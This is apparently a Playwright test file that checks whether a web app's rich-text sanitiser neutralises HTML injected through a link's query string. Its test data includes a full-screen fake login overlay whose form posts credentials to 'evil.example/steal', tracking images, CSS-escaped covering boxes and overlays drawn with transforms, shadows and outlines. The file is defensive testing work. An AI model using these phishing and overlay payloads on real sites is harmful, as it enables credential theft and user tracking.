import type { Page } from '@playwright/test';
import { test, expect, login, type TestServer } from './fixtures';

// Rich text reaches the disclaimer screen from its query, so anyone who can hand a caregiver a
// link controls it. Each vector is rendered in Chromium and checked for what it tried to do.

const OUTSIDE = 'evil.example';
const PIXEL =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

/** Every request the page makes to a host other than the backend's, answered by nothing. */
async function watchOtherHosts(page: Page, server: TestServer): Promise<string[]> {
  const own = new URL(server.url).origin;
  const outside: string[] = [];
  await page.context().route(/^https?:\/\//, (route) => {
    const url = route.request().url();
    if (new URL(url).origin === own) return route.continue();
    outside.push(url);
    return route.abort();
  });
  return outside;
}

async function showRichText(page: Page, server: TestServer, richText: string): Promise<string[]> {
  const outside = await watchOtherHosts(page, server);
  await login(page, 'stationmaster');
  const query = new URLSearchParams({ sysCustomerId: '11', questionnaireId: '22', richText }).toString();
  await page.goto(`/#/disclaimers?${query}`);
  await page.locator('.safe-html').waitFor();
  return outside;
}

/**
 * The sides of the viewport around the rich text's box whose pixels change when the rich text's
 * content is hidden: what the content draws outside its own box.
 */
async function drawnOutside(page: Page): Promise<string[]> {
  const box = (await page.locator('.safe-html').boundingBox())!;
  const { width, height } = page.viewportSize()!;
  // One pixel of give at each edge for anti-aliasing of the clip itself.
  const top = Math.floor(box.y) - 1;
  const bottom = Math.ceil(box.y + box.height) + 1;
  const left = Math.floor(box.x) - 1;
  const right = Math.ceil(box.x + box.width) + 1;
  const sides = {
    above: { x: 0, y: 0, width, height: top },
    below: { x: 0, y: bottom, width, height: height - bottom },
    left: { x: 0, y: top, width: left, height: bottom - top },
    right: { x: right, y: top, width: width - right, height: bottom - top },
  };
  const shown = Object.entries(sides).filter(([, clip]) => clip.width > 0 && clip.height > 0);
  const shoot = () =>
    Promise.all(shown.map(([, clip]) => page.screenshot({ clip, animations: 'disabled', caret: 'hide' })));
  const before = await shoot();
  await page.addStyleTag({ content: '.safe-html * { visibility: hidden !important; }' });
  const after = await shoot();
  return shown.filter((_, i) => !before[i].equals(after[i])).map(([side]) => side);
}

/** What the rendered rich text holds, read from the live page. */
function inspect(page: Page) {
  // The callback runs inside the browser: it cannot see this module's constants, and its result
  // has to be serialisable, hence strings instead of elements.
  return page.evaluate(() => {
    const root = document.querySelector('.safe-html')!;
    const all = Array.from(root.querySelectorAll('*'));
    return {
      forbidden: all
        .filter((el) => /^(STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|OPTION|FIELDSET)$/.test(el.tagName))
        .map((el) => el.tagName),
      covering: all
        .filter((el) => {
          // Computed style is read instead of the `style` attribute because the browser has by
          // then resolved letter case and CSS escapes: `posi\74ion` counts as `position`.
          const s = getComputedStyle(el);
          return s.position === 'fixed' || s.position === 'absolute' || s.zIndex !== 'auto';
        })
        .map((el) => el.outerHTML.slice(0, 80)),
      images: Array.from(root.querySelectorAll('img')).map((img) => img.getAttribute('src')),
      backgrounds: all.map((el) => getComputedStyle(el).backgroundImage).filter((b) => b !== 'none'),
      text: (root as HTMLElement).innerText,
    };
  });
}

const vectors: {
  name: string;
  html: string;
  images?: string[];
  text?: RegExp;
}[] = [
  {
    name: 'a fake login: full-screen fixed box, a password form posting away and an outside image',
    html:
      `<a href="https://${OUTSIDE}/"><style>.van-button{display:none}</style>` +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
      '登录已过期，请重新登录' +
      `<form action="https://${OUTSIDE}/steal" method="post"><input name="username" placeholder="账号">` +
      '<input type="password" name="password" placeholder="密码"><button type="submit">登录</button></form>' +
      `<img src="http://${OUTSIDE}/track.png"></div></a>`,
    images: [],
    text: /登录已过期，请重新登录/,
  },
  {
    name: 'a style element inside SVG',
    html: '<svg><style>*{visibility:hidden}</style><circle r="4"/></svg><p>正文</p>',
    text: /正文/,
  },
  {
    name: 'covering boxes hidden behind upper case, escapes and !important',
    html:
      '<div style="POSITION:FIXED;inset:0">一</div>' +
      '<div style="posi\\74ion: absolute !important; z-index: 5">二</div>' +
      '<div style="z-index:2147483647;position:relative;color:red">三</div>',
    text: /一\s*二\s*三/,
  },
  {
    name: 'form controls outside a form, and a button with its own target',
    html:
      '<p>说明</p><input type="password"><textarea>x</textarea><select><option>1</option></select>' +
      `<button formaction="https://${OUTSIDE}/x">提交</button>`,
    text: /说明/,
  },
  {
    name: 'images: any from another host and every CSS url() go; our own and inline stay',
    html:
      `<img src="http://${OUTSIDE}/a.png"><img src="//${OUTSIDE}/b.png" srcset="http://${OUTSIDE}/c.png 2x">` +
      `<img src="https://${OUTSIDE}/track.gif?who=reader"><img src="images/logo.svg">` +
      `<img src="${PIXEL}">` +
      `<div style="background-image:url(https://${OUTSIDE}/bg.png);color:blue">背景</div>` +
      `<ul style="list-style-image:url('https://${OUTSIDE}/dot.png')"><li>列表</li></ul>` +
      `<p style="background:url(images/logo.svg)">本站背景</p>` +
      `<video poster="https://${OUTSIDE}/poster.png" src="https://${OUTSIDE}/v.mp4"></video>` +
      `<svg><image href="https://${OUTSIDE}/svg.png" width="10" height="10"/></svg>`,
    images: ['images/logo.svg', PIXEL],
    text: /背景[\s\S]*列表[\s\S]*本站背景/,
  },
  // Each of these drew over the screen outside the text's own box.
  {
    name: 'an open dialog',
    html: '<p>正文</p><dialog open style="width:100vw;height:100vh;margin:0;padding:0">请重新登录</dialog>',
    text: /正文/,
  },
  {
    name: 'a relatively positioned box with a negative top',
    html: '<p>正文</p><div style="position:relative;top:-400px;height:300px;background:#e00">盖住</div>',
    text: /正文/,
  },
  {
    name: 'negative margins',
    html: '<p>正文</p><div style="margin:-300px -50px 0;height:250px;background:#e00">盖住</div>',
    text: /正文/,
  },
  {
    name: 'a transform',
    html: '<p>正文</p><div style="transform:translateY(-300px) scale(3);height:100px;background:#e00">盖住</div>',
    text: /正文/,
  },
  {
    name: 'a box-shadow spread',
    html: '<p style="box-shadow:0 0 0 2000px #e00">正文</p>',
    text: /正文/,
  },
  {
    name: 'an outline spread',
    html: '<p style="outline:2000px solid #e00;outline-offset:10px">正文</p>',
    text: /正文/,
  },
];

for (const vector of vectors) {
  test(`rich text: ${vector.name}`, async ({ page, server }) => {
    const outside = await showRichText(page, server, vector.html);
    const seen = await inspect(page);

    expect(seen.forbidden).toEqual([]);
    expect(seen.covering).toEqual([]);
    expect(seen.backgrounds).toEqual([]);
    if (vector.images) expect(seen.images).toEqual(vector.images);
    if (vector.text) expect(seen.text).toMatch(vector.text);
    // The screen's own controls are still the ones a tap reaches.
    await page.getByRole('button', { name: '确定' }).click({ trial: true, timeout: 2000 });
    await page.waitForLoadState('networkidle');
    expect(await drawnOutside(page)).toEqual([]);
    expect(outside).toEqual([]);
  });
}

test('a notice and a news item with outside pictures request nothing from another host', async ({
  page,
  server,
}) => {
  const html =
    `<p>通知正文</p><img src="https://${OUTSIDE}/track.gif?who=reader">` +
    `<div style="background:url(https://${OUTSIDE}/bg.png)">说明</div>`;
  const id = Number(
    server
      .db()
      .prepare(
        "INSERT INTO notices (notice_type, notice_title, notice_content, create_time) VALUES (1, '外链图片', ?, '2099-01-01 08:00:00')",
      )
      .run(html).lastInsertRowid,
  );
  const outside = await watchOtherHosts(page, server);
  await login(page, 'stationmaster');
  for (const screen of [`/#/noticeDetail?id=${id}`, `/#/newsList/detail/${id}`]) {
    await page.goto(screen);
    await expect(page.locator('[data-test="detail-content"]')).toContainText('通知正文');
    await page.waitForLoadState('networkidle');
    await expect(page.locator('[data-test="detail-content"] img')).toHaveCount(0);
  }
  expect(outside).toEqual([]);
});

test.describe('the image policy', () => {
  test.use({
    allowedConsoleError: /Loading the image .* violates the following Content Security Policy directive/,
  });

  test('refuses a picture from another host that reached the page by any other way', async ({
    page,
    server,
  }) => {
    const outside = await showRichText(page, server, '<p>正文</p>');
    const refused = await page.evaluate(
      (host) =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), {
            once: true,
          });
          const img = document.createElement('img');
          img.src = `https://${host}/track.gif?who=reader`;
          document.body.append(img);
        }),
      OUTSIDE,
    );
    expect(refused).toBe('img-src');
    await page.waitForLoadState('networkidle');
    expect(outside).toEqual([]);
  });
});

test('a link in rich text opens outside the app and leaves the screen where it was', async ({
  page,
  server,
}) => {
  await showRichText(
    page,
    server,
    '<p><a id="out" href="https://example.org/page?a=1" target="_self">政策原文</a></p>',
  );
  // Registered last, so it answers before the watch on other hosts.
  await page
    .context()
    .route(/^https:\/\/example\.org\//, (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }),
    );

  const opened = page.context().waitForEvent('page');
  await page.locator('#out').click();
  const outsidePage = await opened;

  expect(outsidePage.url()).toBe('https://example.org/page?a=1');
  await expect(page).toHaveURL(/#\/disclaimers\?/);
  await expect(page.locator('#out')).toHaveText('政策原文');
});
